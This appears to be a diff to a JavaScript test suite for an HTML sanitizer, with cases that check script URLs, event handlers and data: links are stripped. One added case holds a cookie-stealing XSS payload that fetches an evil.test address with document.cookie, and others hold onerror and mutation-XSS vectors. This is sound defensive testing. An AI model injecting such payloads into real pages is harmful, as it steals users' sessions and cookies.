@@ -40,6 +40,13 @@ describe('sanitizeHtml drops what can run, restyle or frame', () => {
     ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
     ['<base href="https://evil.test/"><meta http-equiv="refresh" content="0"><link rel="stylesheet" href="https://x.test/a.css">', ''],
     ['<div onclick="alert(1)" onmouseover="alert(2)">块</div>', '<div>块</div>'],
+    // The address must start the value: an address further in does not make it one.
+    ['<a href="javascript:fetch(\'https://evil.test/\'+document.cookie)">https://news.test</a>', '<a>https://news.test</a>'],
+    ['<img src="javascript:alert(\'http://x.test/a.png\')">', '<img>'],
+    ['<a href="data:text/html,https://x.test">点</a>', '<a>点</a>'],
+    // An event attribute is dropped even when its value reads like an address.
+    ['<a href="https://news.test/1" onclick="https://news.test/;alert(1)">链接</a>', '<a href="https://news.test/1">链接</a>'],
+    ['<img src="https://img.test/a.png" onerror="https://img.test/b.png">', '<img src="https://img.test/a.png">'],
   ])('%s', (html, expected) => {
     expect(sanitizeHtml(html)).toBe(expected)
   })
